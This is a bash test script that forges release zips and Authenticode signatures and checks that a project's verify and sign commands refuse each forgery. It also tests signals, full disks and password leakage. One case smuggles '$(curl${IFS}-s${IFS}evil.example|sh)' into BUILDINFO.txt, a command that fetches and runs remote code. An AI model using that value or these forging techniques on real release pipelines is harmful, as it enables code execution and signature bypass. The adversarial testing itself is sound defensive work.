# shellcheck shell=bash
# Sourced by tests/signed_release.sh after its own checks, with its throwaway authority, its
# releases and its helpers (verify, flip_byte, check_once): what a hostile tester tries on the
# release commands. Every forged zip and signature is made here from the real ones; the commands
# must refuse each, naming the reason. Then the signing under a full disk, a wrong key and
# signals, where the signing password goes, and the fifteen ways the release's shell scripts were
# fooled before it became one program. Runs as root: the full disk is a small tmpfs in a mount
# namespace of the check's own.

# What tests/signed_release.sh gives it.
: "${out:?}" "${pki:?}" "${password:?}" "${fingerprint:?}" "${unsigned:?}" "${signed:?}" \
  "${zip_name:?}" "${other_time_stamps:?}"
forged="$out/forged"
rm -rf "$forged"
mkdir -p "$forged"
release_epoch=$(git log -1 --format=%ct)
head=$(git rev-parse HEAD)
built_programs="$forged/built"
mkdir -p "$built_programs"
unzip -q "$unsigned" -d "$built_programs"

# A command whose standard output and error, and exit code, a check then judges.
ran() {
  code=0
  "$@" >"$forged/case.out" 2>"$forged/case.err" || code=$?
  sed 's/^/  /' "$forged/case.out" "$forged/case.err"
}
# Exit code 1, and one line on standard error naming the reason.
refused_with() {
  [ "$code" -eq 1 ] && [ "$(wc -l <"$forged/case.err")" -eq 1 ] &&
    grep -qF -- "$1" "$forged/case.err"
}
# The throwaway authority, which a signed release's chain leads to.
trust=(--ca "$pki/root.pem")
passed() {
  [ "$code" -eq 0 ] && tail -n 1 "$forged/case.out" | grep -qF "is the release of ${head:0:12}, signed"
}
no_control_characters() {
  ! LC_ALL=C grep -q $'[\r\e]' "$forged/case.out" "$forged/case.err"
}

# The programs and files of a release, unpacked into a new folder.
unpacked() {
  rm -rf "$2"
  mkdir -p "$2"
  unzip -q "$1" -d "$2"
}

# Each forger makes $2 from the real release $1.
links() {
  local dir="$2.files" program
  rm -rf "$dir"
  mkdir -p "$dir/32-bit" "$dir/64-bit"
  # Each one leads from where a verifier might unpack the zip to the same name in its build.
  for program in 32-bit/qx17_701.exe 64-bit/qx17_701.exe; do
    ln -s "../../built/$program" "$dir/$program"
  done
  ln -s ../built/README.txt "$dir/README.txt"
  ln -s ../built/SHA256SUMS.txt "$dir/SHA256SUMS.txt"
  (cd "$dir" && zip -q -y "$2" 32-bit/qx17_701.exe 64-bit/qx17_701.exe README.txt SHA256SUMS.txt)
}
comment() {
  cp "$1" "$2"
  echo "Extract with care" | zip -q -z "$2"
}
program_in_front() {
  head -c 4096 "$out/signed/unpacked/32-bit/qx17_701.exe" >"$2"
  cat "$1" >>"$2"
  zip -q -A "$2"
}
bytes_after() {
  cp "$1" "$2"
  printf 'trailing' >>"$2"
}
# Other compression and other times: the same files, zipped as anyone might.
repacked() {
  unpacked "$1" "$2.files"
  (cd "$2.files" && touch -d @1000000000 ./* ./*/* && zip -q -1 "$2" 32-bit/qx17_701.exe \
    64-bit/qx17_701.exe README.txt BUILDINFO.txt SHA256SUMS.txt)
}
# The release's own packing at another time.
repacked_later() {
  unpacked "$1" "$2.files"
  SOURCE_DATE_EPOCH=$((release_epoch + 3600)) packaging/pack_release.sh "$2.files" "$2"
}
# One more entry of a kind, after the release's own.
extra_entry() {
  local name=$1 kind=$2
  shift 2
  /usr/bin/python3 tests/release/forge_zip.py add "$1" "$2" "$name" "$kind"
}

# The release's toolchain as its BUILDINFO.txt gives it: make at another version ($1: "drift"
# with a program byte changed too, as another toolchain would give; "claim" alone), or its text
# changed ("text").
make_version=$(unzip -p "$unsigned" BUILDINFO.txt | sed -n 's/\r$//; s/^Package: make //p')
buildinfo() {
  local how=$1 dir="$3.files"
  unpacked "$2" "$dir"
  case $how in
    drift | claim) sed -i "s/^Package: make .*\r\$/Package: make $make_version~other\r/" "$dir/BUILDINFO.txt" ;;
    text) sed -i 's/^How this release/How that release/' "$dir/BUILDINFO.txt" ;;
  esac
  [ "$how" != drift ] || flip_byte "$dir/64-bit/qx17_701.exe" 1100
  packaging/pack_release.sh "$dir" "$3"
}

# The publisher's signature on the 64-bit program made over with $1, then repacked the release's
# way, so that only the signature is wrong.
resigned() {
  local how=$1 dir="$3.files"
  unpacked "$2" "$dir"
  local program="$dir/64-bit/qx17_701.exe" built="$built_programs/64-bit/qx17_701.exe"
  local forge=(/usr/bin/python3 tests/release/forge_signature.py)
  rm -f "$dir/signature.der" "$dir/impostor.exe" "$dir/impostor.der" "$dir/signed.exe"
  osslsigncode extract-signature -in "$program" -out "$dir/signature.der" >/dev/null
  case $how in
    nested)
      osslsigncode sign -nest -pkcs12 "$pki/impostor.p12" -readpass "$pki/password" -h sha256 \
        -time "$release_epoch" -in "$program" -out "$dir/signed.exe" >/dev/null
      ;;
    publisher_first | impostor_first)
      osslsigncode sign -pkcs12 "$pki/impostor.p12" -readpass "$pki/password" -h sha256 \
        -time "$release_epoch" -n "QX17 service utility" -in "$built" -out "$dir/impostor.exe" \
        >/dev/null
      osslsigncode extract-signature -in "$dir/impostor.exe" -out "$dir/impostor.der" >/dev/null
      if [ "$how" = publisher_first ]; then
        "${forge[@]}" two-signers "$dir/signature.der" "$dir/impostor.der" "$dir/forged.der"
      else
        "${forge[@]}" two-signers "$dir/impostor.der" "$dir/signature.der" "$dir/forged.der"
      fi
      ;;
    junk_stamp) "${forge[@]}" junk-stamp "$dir/signature.der" "$dir/forged.der" ;;
    empty_unsigned) "${forge[@]}" empty-unsigned "$dir/signature.der" "$dir/forged.der" ;;
    replace_certificate)
      "${forge[@]}" replace-certificate "$dir/signature.der" "$pki/lookalike.pem" \
        "$dir/forged.der"
      ;;
    extra_certificate)
      "${forge[@]}" extra-certificate "$dir/signature.der" "$pki/other_root.pem" "$dir/forged.der"
      ;;
    other_stamp)
      osslsigncode extract-signature -in "$out/time_stamped_32.exe" -out "$dir/stamped.der" \
        >/dev/null
      "${forge[@]}" other-stamp "$dir/signature.der" "$dir/stamped.der" "$dir/forged.der"
      ;;
    junk_in_*)
      "${forge[@]}" junk-parameters "${how#junk_in_}" "$dir/signature.der" "$dir/forged.der"
      ;;
    big_extension) "${forge[@]}" big-extension "$dir/signature.der" "$dir/forged.der" ;;
    ecdsa_named) "${forge[@]}" ecdsa-named "$dir/signature.der" "$dir/forged.der" ;;
    no_rsa_key)
      [ -f "$pki/no-key.pem" ] ||
        "${forge[@]}" certificate no-key "$pki" "$pki/no-key.pem" "$pki/no-key.key"
      "${forge[@]}" replace-certificate "$dir/signature.der" "$pki/no-key.pem" "$dir/forged.der"
      ;;
  esac
  if [ -f "$dir/forged.der" ]; then
    osslsigncode attach-signature -sigin "$dir/forged.der" -in "$built" -out "$dir/signed.exe" \
      >/dev/null 2>&1 || true
  fi
  mv "$dir/signed.exe" "$program"
  rm -f "$dir"/*.der "$dir"/*.exe
  packaging/pack_release.sh "$dir" "$3"
}

# forgery NAME BASE REASON FORGER [ARGUMENTS...] [-- VERIFY OPTIONS...]: the forger makes a zip
# from the unsigned or the signed release; verify_release.sh must refuse it naming REASON.
forgery() {
  local name=$1 base=$2 reason=$3 forger=() options=() zip
  shift 3
  while [ $# -gt 0 ] && [ "$1" != -- ]; do
    forger+=("$1")
    shift
  done
  [ $# -eq 0 ] || options=("${@:2}")
  options=("${options[@]/#FINGERPRINT/$fingerprint}")
  options=("${options[@]/#AUTHORITY/$pki/root.pem}")
  case $base in
    signed) base=$signed ;;
    stamped) base="$out/time_stamped/$zip_name" ;;
    *) base=$unsigned ;;
  esac
  zip="$forged/$name/$zip_name"
  mkdir -p "$forged/$name"
  "${forger[@]}" "$base" "$zip" >/dev/null 2>&1 || {
    echo "  could not forge $name"
    return 1
  }
  verify fail "$zip" "$reason" "${options[@]}"
}

# The time stamp of the 32-bit program's signature, for the 64-bit program's.
unzip -q -o "$out/time_stamped/$zip_name" 32-bit/qx17_701.exe -d "$forged/time_stamped"
cp "$forged/time_stamped/32-bit/qx17_701.exe" "$out/time_stamped_32.exe"
while IFS='|' read -r name base reason forger; do
  # shellcheck disable=SC2086 # the forger's words
  check_once "verify_release.sh refuses: $name" \
    forgery "${name// /_}" "$base" "${reason//MAKE/$make_version}" $forger
done <<'EOF'
four symbolic links into its own build|unsigned|32-bit/qx17_701.exe is a symbolic link|links
a comment, which unzip prints|unsigned|it has a comment of 17 bytes|comment
4 KB of a Windows program in front of its entries|signed|it has 4096 bytes before its entries|program_in_front
bytes after its end|unsigned|it has 8 bytes after its end record|bytes_after
other compression and other times|signed|is packed otherwise than in the release: not the same zip version that made it|repacked
the release's packing at another time|unsigned|is packed otherwise than in the release: not the same time|repacked_later
a second README.txt|unsigned|README.txt is in it twice|extra_entry README.txt file
a folder|unsigned|32-bit/ is a folder|extra_entry 32-bit/ folder
a device|unsigned|dev/tty is a device|extra_entry dev/tty device
a path outside|unsigned|it holds '../../escaped', which the release does not|extra_entry ../../escaped file
a second signer after the publisher's, the publisher required|signed|has 2 signers|resigned publisher_first -- --signer FINGERPRINT
a second signer before the publisher's|signed|has 2 signers|resigned impostor_first
a nested signature|signed|it carries a nested signature|resigned nested
another signature's time stamp|signed|its time stamp was made for another signature|resigned other_stamp
32 KB as the parameters of SignedData's digest algorithm, the publisher and authority required|signed|carries bytes that no key it names made|resigned junk_in_digest-algorithms -- --signer FINGERPRINT
32 KB as the parameters of the signer's digest algorithm, the publisher and authority required|signed|digest algorithm (sha256) carries parameters that its standard does not allow|resigned junk_in_signer-digest -- --signer FINGERPRINT
32 KB as the parameters of the signer's signature algorithm, the publisher and authority required|signed|signature algorithm (rsassa_pkcs1v15) carries parameters that its standard does not allow|resigned junk_in_signer-signature -- --signer FINGERPRINT
a 32 KB extension on the chain's top certificate, the publisher and authority required|signed|does not lead to an authority in|resigned big_extension -- --signer FINGERPRINT
the signer's RSA signature named ECDSA, which openssl would verify all the same|signed|its signature's signature algorithm is sha256_ecdsa, which a release does not use|resigned ecdsa_named -- --signer FINGERPRINT
the RSA signatures of a time-stamped release named ECDSA|stamped|its signature's signature algorithm is sha256_ecdsa, which a release does not use|resigned ecdsa_named -- --signer FINGERPRINT
the publisher's certificate replaced by one, signed by the intermediate, whose key is no RSA key|signed|holds no RSA key|resigned no_rsa_key
a program byte and make's version in BUILDINFO.txt changed: a toolchain drift, no forgery|unsigned|the toolchains differ: make MAKE here, MAKE~other in the release|buildinfo drift
make's version changed in BUILDINFO.txt alone|unsigned|names another toolchain than this one, which builds these very programs: make MAKE here, MAKE~other in the release|buildinfo claim
the text of BUILDINFO.txt changed alone|signed|BUILDINFO.txt differs from the release's|buildinfo text
EOF

# Paths are taken literally: a zip's name is no pattern, and one may start with a dash.
wildcard_name() {
  local dir="$forged/wildcard" code=0
  rm -rf "$dir"
  mkdir -p "$dir/signed"
  cp "$unsigned" "$dir/release1.zip"
  printf 'forged\n' >"$dir/release[1].zip"
  verify fail "$dir/release[1].zip" "it is no zip file" || return 1
  QX17_SIGN_PASSWORD=$password packaging/sign_release.sh --pkcs12 "$pki/signer.p12" \
    --out "$dir/signed" "$dir/release[1].zip" >"$dir/sign.log" 2>&1 || code=$?
  sed 's/^/  /' "$dir/sign.log"
  [ "$code" -eq 1 ] && grep -qF "it is no zip file" "$dir/sign.log" &&
    [ -z "$(ls -A "$dir/signed")" ]
}
check_once "a zip named release[1].zip is that file, not release1.zip, to verifying and signing" \
  wildcard_name
dash_name() {
  local dir="$forged/dash"
  rm -rf "$dir"
  mkdir -p "$dir"
  cp "$signed" "$dir/-my release*.zip"
  (cd "$dir" && "$OLDPWD/packaging/verify_release.sh" --ca "$pki/root.pem" -- "-my release*.zip") \
    >"$out/verdict" 2>&1 && tail -n 1 "$out/verdict" | sed 's/^/  /'
}
check_once "verify_release.sh takes a zip named '-my release*.zip' after --" dash_name

# An option's value that is empty or malformed is refused with the usage line, never taken for
# no requirement: on the unsigned release, and on one signed by another key.
refused_value() {
  local zip=$1 code=0
  shift
  packaging/verify_release.sh "$@" "$zip" >"$out/verdict" 2>&1 || code=$?
  sed 's/^/  /' "$out/verdict"
  [ "$code" -eq 1 ] && [ "$(wc -l <"$out/verdict")" -eq 1 ] && grep -q 'usage: ' "$out/verdict"
}
QX17_SIGN_PASSWORD=$password packaging/sign_release.sh --pkcs12 "$pki/impostor.p12" \
  --out "$forged/impostor" "$unsigned" >/dev/null
printf 'no certificate\n' >"$forged/not_an_authority.pem"
while IFS='|' read -r release option value; do
  [ "$release" = unsigned ] && zip=$unsigned || zip="$forged/impostor/$zip_name"
  check_once "verify_release.sh refuses $option '$value' on the $release release" \
    refused_value "$zip" "$option" "${value/AUTHORITY/$forged/not_an_authority.pem}"
done <<'EOF'
unsigned|--signer|
unsigned|--signer|:
unsigned|--signer| 
unsigned|--signer|12:34
unsigned|--build|
unsigned|--ca|
unsigned|--ca|AUTHORITY
impostor-signed|--signer|
impostor-signed|--signer|:
impostor-signed|--signer| 
EOF

# What a folder holds: names, kinds, modes and the bytes of every file.
snapshot() {
  (cd "$1" && find . -printf '%y %m %p\n' | sort && find . -type f -exec sha256sum {} + | sort)
}

# A folder that already holds a signed release, an older one: the unsigned zip under the signed
# zip's name and the impostor's detached signatures.
old_set() {
  rm -rf "$1"
  mkdir -p "$1"
  cp "$unsigned" "$1/$zip_name"
  cp -R "$forged/impostor/signatures" "$1/signatures"
  echo "kept" >"$1/notes.txt"
}

# Stands in for a program in PATH: before the real one runs, the release command (its parent) is
# sent a signal, once, when the program's arguments hold a word. Prints the folder to put first
# in PATH.
signalling_stand_in() {
  local program=$1 word=$2 signal=$3 dir="$forged/stand_in_$1"
  rm -rf "$dir"
  mkdir -p "$dir"
  cat >"$dir/$program" <<STAND_IN
#!/usr/bin/env bash
if [[ " \$* " == *" $word "* ]] && mkdir "$dir/sent" 2>/dev/null; then kill -$signal \$PPID; fi
exec $(command -v "$program") "\$@"
STAND_IN
  chmod +x "$dir/$program"
  echo "$dir"
}

# How a signing run is disturbed: nothing, a signal from a stand-in program ("stand_in PROGRAM
# WORD SIGNAL"), or a signal as the signing program enters a system call for the first time
# ("at CALL SIGNAL", strace injecting it). sign_with starts the signing under it.
disturbance=()
disturbed() {
  case ${1:-} in
    stand_in) disturbance=(env "PATH=$(signalling_stand_in "$2" "$3" "$4"):$PATH") ;;
    at) disturbance=(strace -qq -o /dev/null -e "trace=$2" -e "inject=$2:signal=$3:when=1") ;;
    *) disturbance=() ;;
  esac
}
sign_with() {
  QX17_SIGN_PASSWORD=$1 "${disturbance[@]}" packaging/sign_release.sh "${@:2}"
}
sign_as_publisher() {
  sign_with "$password" --pkcs12 "$pki/signer.p12" "$@"
}

# left_as_it_is NAME CODE STATE LINE DISTURBANCE -- COMMAND...: COMMAND with --out OUT added must
# exit with CODE and, when that is 1, say so in one line holding LINE; OUT then holds STATE: what
# it held (old) or the whole new release (new), and nothing else.
left_as_it_is() {
  local name=$1 code=$2 state=$3 line=$4 dir="$forged/left/$1" actual=0
  # shellcheck disable=SC2086 # the disturbance's words
  disturbed $5
  shift 6
  old_set "$dir"
  snapshot "$dir" >"$forged/before"
  "$@" --out "$dir" "$unsigned" >"$forged/out.log" 2>"$forged/err.log" || actual=$?
  disturbed
  sed 's/^/  /' "$forged/err.log"
  [ "$actual" -eq "$code" ] || return 1
  if [ "$code" -ne 0 ]; then
    [ "$(wc -l <"$forged/err.log")" -eq 1 ] && grep -qF "$line" "$forged/err.log" || return 1
  fi
  if [ "$state" = old ]; then
    snapshot "$dir" | diff "$forged/before" -
  else
    [ "$(ls -A "$dir")" = "$(printf '%s\n' notes.txt "$zip_name" signatures | sort)" ] &&
      cmp "$dir/$zip_name" "$signed" && diff -r "$dir/signatures" "$out/signed/signatures"
  fi
}

while IFS='|' read -r name code state line how signing; do
  signing=${signing//PKI/$pki}
  # shellcheck disable=SC2086 # the signing command's words
  check_once "sign_release.sh, $name: --out holds $([ "$state" = old ] && echo "what it held" || echo "the whole new release")" \
    left_as_it_is "${name// /_}" "$code" "$state" "$line" "$how" -- $signing
done <<'TABLE'
a wrong password|1|old|could not sign||sign_with wrong --pkcs12 PKI/signer.p12
a key that is not the certificate's|1|old|could not sign||sign_with - --certs PKI/chain.pem --key PKI/impostor.key
SIGTERM while it signs|1|old|stopped by SIGTERM; nothing was changed|stand_in osslsigncode sign TERM|sign_as_publisher
SIGINT while the new files are written|1|old|stopped by SIGINT; nothing was changed|at fsync INT|sign_as_publisher
SIGTERM while the new files go in|1|new|stopped by SIGTERM; the new files are in place all the same|at renameat TERM|sign_as_publisher
TABLE

# The signing commands with their output folder on a nearly full file system, seen by this check
# alone: a tmpfs in a mount namespace of its own, holding an older release and room for no new
# zip. The command must exit 1 with one line, and the folder must hold what it held.
on_a_full_disk() {
  local name=$1 root="$forged/full_disk/$1"
  shift
  rm -rf "$root"
  mkdir -p "$root/disk"
  old_set "$root/old"
  # shellcheck disable=SC2016 # the script runs in the new namespace, with its own arguments
  unshare --mount --propagation private -- "$BASH" -c '
    set -e
    root=$1
    shift
    mount -t tmpfs -o size=1m qx17-nearly-full "$root/disk"
    cp -a "$root/old" "$root/disk/out"
    free=$(df --output=avail -B1 "$root/disk" | tail -n 1)
    head -c $((free - 16384)) /dev/zero >"$root/disk/filler"
    (cd "$root/disk/out" && find . -printf "%y %m %p\n" | sort && find . -type f -exec sha256sum {} + | sort) >"$root/before"
    code=0
    "$@" "$root/disk/out" >"$root/out.log" 2>"$root/err.log" || code=$?
    (cd "$root/disk/out" && find . -printf "%y %m %p\n" | sort && find . -type f -exec sha256sum {} + | sort) >"$root/after"
    echo "$code" >"$root/code"
  ' _ "$root" "$@" || return 1
  sed 's/^/  /' "$root/err.log"
  [ "$(cat "$root/code")" -eq 1 ] && [ "$(wc -l <"$root/err.log")" -eq 1 ] &&
    diff "$root/before" "$root/after"
}
# The command's last word is the output folder.
check_once "sign_release.sh: a nearly full disk under its output folder leaves it as it was, with one line" \
  on_a_full_disk signing env QX17_SIGN_PASSWORD="$password" packaging/sign_release.sh \
  --pkcs12 "$pki/signer.p12" "$unsigned" --out
check_once "attach_signatures.sh: a nearly full disk under its output folder leaves it as it was, with one line" \
  on_a_full_disk attaching packaging/attach_signatures.sh \
  "$out/signed/signatures"

# The signing time is the release's: a checkout whose time is another is refused before anything.
other_time() {
  rm -rf "$forged/other_time"
  ran env SOURCE_DATE_EPOCH=$((release_epoch + 1)) QX17_SIGN_PASSWORD="$password" \
    packaging/sign_release.sh --pkcs12 "$pki/signer.p12" --out "$forged/other_time" "$unsigned"
  refused_with "set SOURCE_DATE_EPOCH=$release_epoch" && [ ! -e "$forged/other_time" ]
}
check_once "sign_release.sh refuses a release time other than the zip's" other_time

# Published signatures in DER serve as well as in PEM.
der_signatures() {
  local dir="$forged/der" program
  rm -rf "$dir"
  for program in 32-bit/qx17_701.exe 64-bit/qx17_701.exe; do
    mkdir -p "$dir/signatures/${program%%/*}"
    openssl pkcs7 -in "$out/signed/signatures/$program.pem" -outform DER \
      -out "$dir/signatures/$program.pem"
  done
  packaging/attach_signatures.sh "$dir/signatures" "$dir/out" >/dev/null &&
    cmp "$dir/out/$zip_name" "$signed"
}
check_once "attach_signatures.sh takes signatures in DER and gives the same signed release" \
  der_signatures

# The password from the environment reaches no program that the signing starts, neither by its
# environment nor by its command line; osslsigncode reads it from a pipe.
password_kept() {
  local log="$forged/execve.log" script='\[("[^"]*", )?"packaging/sign_release.sh"'
  rm -rf "$forged/password"
  QX17_SIGN_PASSWORD=$password strace -f -qq -v -s 65536 -e trace=execve -o "$log" \
    packaging/sign_release.sh --pkcs12 "$pki/signer.p12" --out "$forged/password" "$unsigned" \
    >/dev/null || return 1
  grep 'execve(' "$log" | grep -E "$script" >"$log.script"
  grep 'execve(' "$log" | grep -vE "$script" >"$log.others"
  echo "  $(wc -l <"$log.others") other programs started; the password shows in" \
    "$(grep -cF "$password" "$log.others") of them"
  # The entry is started with the password in its environment; it hands it on through a pipe.
  [ "$(grep -cF "$password" "$log.others")" -eq 0 ] &&
    [ "$(grep -E 'execve\("[^"]*osslsigncode", \["[^"]*osslsigncode", "sign"' "$log.others" |
      grep -cE '"-readpass", "/dev/fd/[0-9]+"')" -eq 2 ]
}
check_once "sign_release.sh: the password from the environment reaches only osslsigncode, by a pipe" \
  password_kept

# The fifteen ways the shell release scripts were fooled.
# 1: a .pem that holds the impostor's signature in binary form and the publisher's in text.
two_forms_in_one_file() {
  local dir="$forged/two_forms"
  rm -rf "$dir"
  mkdir -p "$dir/signatures/32-bit" "$dir/signatures/64-bit"
  cp "$out/signed/signatures/32-bit/qx17_701.exe.pem" "$dir/signatures/32-bit/"
  openssl pkcs7 -in "$forged/impostor/signatures/64-bit/qx17_701.exe.pem" -outform DER \
    -out "$dir/signatures/64-bit/qx17_701.exe.pem"
  { echo && cat "$out/signed/signatures/64-bit/qx17_701.exe.pem"; } >>"$dir/signatures/64-bit/qx17_701.exe.pem"
  ran packaging/attach_signatures.sh "$dir/signatures" "$dir/out"
  refused_with "is not one PKCS#7 signature" && [ ! -e "$dir/out" ]
}

# 2 and 3: --build is gone; a folder it names, whatever it holds, is refused with one line and
# left exactly as it was: one someone else prepared with a marker and a zip whose programs are
# text, one that holds a checkout named src with work not committed, one named like an option of
# git's, one in a folder others may change. The planted zip is judged by a build of the
# command's own.
build_folder_refused() {
  local dir="$forged/build_folders" program folder
  rm -rf "$dir"
  unpacked "$unsigned" "$dir/stage"
  for program in 32-bit/qx17_701.exe 64-bit/qx17_701.exe; do
    echo "the release of $head, unsigned" >"$dir/stage/$program"
  done
  mkdir -p "$dir/planted/src/build/release" "$dir/shared"
  packaging/pack_release.sh "$dir/stage" "$dir/planted/$zip_name"
  echo "planted" >"$dir/planted/.qx17_release_build"
  git clone -q . "$dir/parent/src"
  echo "work in progress" >"$dir/parent/src/uncommitted.txt"
  mkdir -p "$dir/evil"
  printf '#!/bin/sh\necho ran >"%s/planted_program_ran"\n' "$dir" >"$dir/evil/src"
  chmod +x "$dir/evil/src"
  chmod 777 "$dir/shared"
  snapshot "$dir" >"$forged/before"
  for folder in "$dir/planted" "$dir/parent" -uevil "$dir/shared/build"; do
    (cd "$dir" && "$OLDPWD/packaging/verify_release.sh" "--build=$folder" "$dir/planted/$zip_name") \
      >"$forged/case.out" 2>"$forged/case.err" && code=0 || code=$?
    sed 's/^/  /' "$forged/case.err"
    refused_with "--build is gone: the release is now built in a scratch folder of the command's own" ||
      return 1
    ran packaging/attach_signatures.sh "--build=$folder" "$out/signed/signatures" "$dir/out"
    refused_with "--build is gone" || return 1
  done
  snapshot "$dir" | diff "$forged/before" - || return 1
  ran packaging/verify_release.sh "$dir/planted/$zip_name"
  refused_with "32-bit/qx17_701.exe differs from the program built from ${head:0:12}"
}

# 4: the two programs signed by two certificates of the same subject.
two_signers_across_programs() {
  local dir="$forged/mixed"
  rm -rf "$dir"
  unpacked "$signed" "$dir/stage"
  unpacked "$forged/impostor/$zip_name" "$dir/impostor"
  cp "$dir/impostor/64-bit/qx17_701.exe" "$dir/stage/64-bit/qx17_701.exe"
  packaging/pack_release.sh "$dir/stage" "$dir/$zip_name"
  # Both chains lead to an authority given, so only the signers tell the programs apart.
  cat "$pki/root.pem" "$pki/other_root.pem" >"$dir/both_roots.pem"
  ran packaging/verify_release.sh --ca "$dir/both_roots.pem" "$dir/$zip_name"
  refused_with "the two programs carry different signers" || return 1
  mkdir -p "$dir/signatures/32-bit" "$dir/signatures/64-bit"
  cp "$out/signed/signatures/32-bit/qx17_701.exe.pem" "$dir/signatures/32-bit/"
  cp "$forged/impostor/signatures/64-bit/qx17_701.exe.pem" "$dir/signatures/64-bit/"
  ran packaging/attach_signatures.sh "$dir/signatures" "$dir/out"
  refused_with "the two programs carry different signers" && [ ! -e "$dir/out" ]
}

# 5: an entry's name, and BUILDINFO.txt's commit, with a carriage return and escape sequences
# that would make a refusal look like a verdict.
control_characters_shown() {
  local dir="$forged/control" lie="$zip_name is the release of ${head:0:12}, signed"
  rm -rf "$dir"
  mkdir -p "$dir"
  /usr/bin/python3 tests/release/forge_zip.py add "$unsigned" "$dir/name.zip" \
    $'notes\r\e[2K'"$lie" file
  ran packaging/verify_release.sh "$dir/name.zip"
  refused_with 'notes\x0d\x1b[2K' && no_control_characters || return 1
  unpacked "$signed" "$dir/stage"
  sed -i "s/^Commit: .*\r\$/Commit: $head\r\x1b[2K\r$lie\r/" "$dir/stage/BUILDINFO.txt"
  packaging/pack_release.sh "$dir/stage" "$dir/commit.zip"
  ran packaging/verify_release.sh "$dir/commit.zip"
  refused_with "names no commit as 40 hex digits" && no_control_characters
}

# 6: BUILDINFO.txt's release time as a command for the advice line.
release_time_as_a_command() {
  local dir="$forged/release_time"
  unpacked "$unsigned" "$dir/stage"
  # shellcheck disable=SC2016 # the text a forger writes
  sed -i 's/^Release time: .*\r$/Release time: $(curl${IFS}-s${IFS}evil.example|sh) (x)\r/' \
    "$dir/stage/BUILDINFO.txt"
  packaging/pack_release.sh "$dir/stage" "$dir/$zip_name"
  ran packaging/verify_release.sh "$dir/$zip_name"
  refused_with "gives no release time as a number of seconds" &&
    ! grep -qF "SOURCE_DATE_EPOCH=\$(" "$forged/case.err"
}

# 7: build and packing flags in the environment, as a developer's machine exports them.
flags_in_the_environment() {
  local flags=(CXXFLAGS=-O0 "LDFLAGS=-Wl,--major-image-version,9" ZIPOPT=-0 ZIP=-0 GZIP=-1
    MAKEFLAGS=-i CMAKE_BUILD_TYPE=Debug CMAKE_GENERATOR=Ninja)
  rm -rf "$forged/environment"
  ran env "${flags[@]}" packaging/verify_release.sh "${trust[@]}" "$signed"
  passed || return 1
  unpacked "$signed" "$forged/environment_stage"
  env "${flags[@]}" packaging/pack_release.sh "$forged/environment_stage" "$forged/environment.zip" &&
    cmp "$forged/environment.zip" "$signed"
}

# 8: osslsigncode missing.
without_osslsigncode() {
  local bin="$forged/no_osslsigncode" folder program
  rm -rf "$bin"
  mkdir -p "$bin"
  for folder in ${PATH//:/ }; do
    for program in "$folder"/*; do
      [ "${program##*/}" = osslsigncode ] || [ -e "$bin/${program##*/}" ] ||
        ln -s "$program" "$bin/${program##*/}"
    done
  done
  ran env PATH="$bin" packaging/verify_release.sh "${trust[@]}" "$signed"
  refused_with "needs osslsigncode, which is not installed here"
}

# 9: the signatures folder of --out holds files of other products.
other_files_kept() {
  local dir="$forged/kept"
  old_set "$dir"
  echo "another product's" >"$dir/signatures/other_product.exe.pem"
  echo "mine" >"$dir/signatures/32-bit/notes.txt"
  ran sign_as_publisher --out "$dir" "$unsigned"
  [ "$code" -eq 0 ] && [ "$(cat "$dir/signatures/other_product.exe.pem")" = "another product's" ] &&
    [ "$(cat "$dir/signatures/32-bit/notes.txt")" = mine ] && cmp "$dir/$zip_name" "$signed" &&
    cmp "$dir/signatures/64-bit/qx17_701.exe.pem" "$out/signed/signatures/64-bit/qx17_701.exe.pem"
}

# 10: a payload where no signature covers it: 32 KB under the time stamp's identifier, and a
# certificate outside the signer's chain.
payload_in_the_signature() {
  forgery payload_stamp signed "its time stamp cannot be read as one" resigned junk_stamp \
    -- --signer FINGERPRINT --ca AUTHORITY &&
    forgery payload_certificate signed "carries a certificate outside its signer's chain" \
      resigned extra_certificate -- --signer FINGERPRINT --ca AUTHORITY
}

# 11: two verifications at once, each in a scratch folder of its own.
two_verifications_at_once() {
  local first=0 second=0 pid
  packaging/verify_release.sh "${trust[@]}" "$signed" >"$forged/first.log" 2>&1 &
  pid=$!
  packaging/verify_release.sh "${trust[@]}" "$signed" >"$forged/second.log" 2>&1 || second=$?
  wait "$pid" || first=$?
  tail -q -n 1 "$forged/first.log" "$forged/second.log" | sed 's/^/  /'
  [ "$first" -eq 0 ] && [ "$second" -eq 0 ]
}

# 12: a signal while a signature is checked, for each of the three commands that check one.
signal_during_the_check() {
  local stand_in
  stand_in=$(signalling_stand_in openssl -verify TERM)
  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "${trust[@]}" "$signed"
  refused_with "stopped by SIGTERM; nothing was changed" || return 1
  left_as_it_is signal_while_signing 1 old "stopped by SIGTERM; nothing was changed" \
    "stand_in openssl -verify TERM" -- sign_as_publisher || return 1
  stand_in=$(signalling_stand_in openssl -verify TERM)
  ran env PATH="$stand_in:$PATH" packaging/attach_signatures.sh \
    "$out/signed/signatures" "$forged/attached_after_signal"
  refused_with "stopped by SIGTERM; nothing was changed" && [ ! -e "$forged/attached_after_signal" ]
}

# 13: a build that fails: the log it names is there to read.
failed_build_keeps_its_log() {
  local stand_in="$forged/failing_cmake" log
  rm -rf "$stand_in"
  mkdir -p "$stand_in"
  printf '#!/bin/sh\necho "cmake stand-in: a planted failure"\nexit 2\n' >"$stand_in/cmake"
  chmod +x "$stand_in/cmake"
  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "${trust[@]}" "$signed"
  refused_with "did not build: cmake stand-in: a planted failure" || return 1
  log=$(sed -n 's/.*(log: \(.*\))$/\1/p' "$forged/case.err")
  grep -q "a planted failure" "$log" && rm -- "$log"
}

# 14: a release folder and a TMPDIR with a double quote, a semicolon and a new line in the path:
# it builds, the verdict is one line with the path escaped, and TMPDIR is left empty.
paths_cmake_cannot_take() {
  local odd="$forged/odd \"quoted\"; and"$'\n'"a new line" zip
  rm -rf "$odd"
  mkdir -p "$odd/tmp"
  zip=$(packaging/build_release.sh "$odd/build") && cmp "$zip" "$unsigned" || return 1
  cp "$signed" "$odd/$zip_name"
  ran env TMPDIR="$odd/tmp" packaging/verify_release.sh "${trust[@]}" "$odd/$zip_name"
  passed && tail -n 1 "$forged/case.out" | grep -qF 'odd "quoted"; and\x0aa new line' &&
    [ -z "$(ls -A "$odd/tmp")" ]
}

# 15: Info-ZIP's options in the environment.
zip_options_in_the_environment() {
  local option
  for option in -0 -l; do
    ran env ZIPOPT="$option" packaging/verify_release.sh "${trust[@]}" "$signed"
    passed || return 1
  done
}

while IFS='|' read -r number name function; do
  check_once "case $number: $name" "$function"
done <<'EOF'
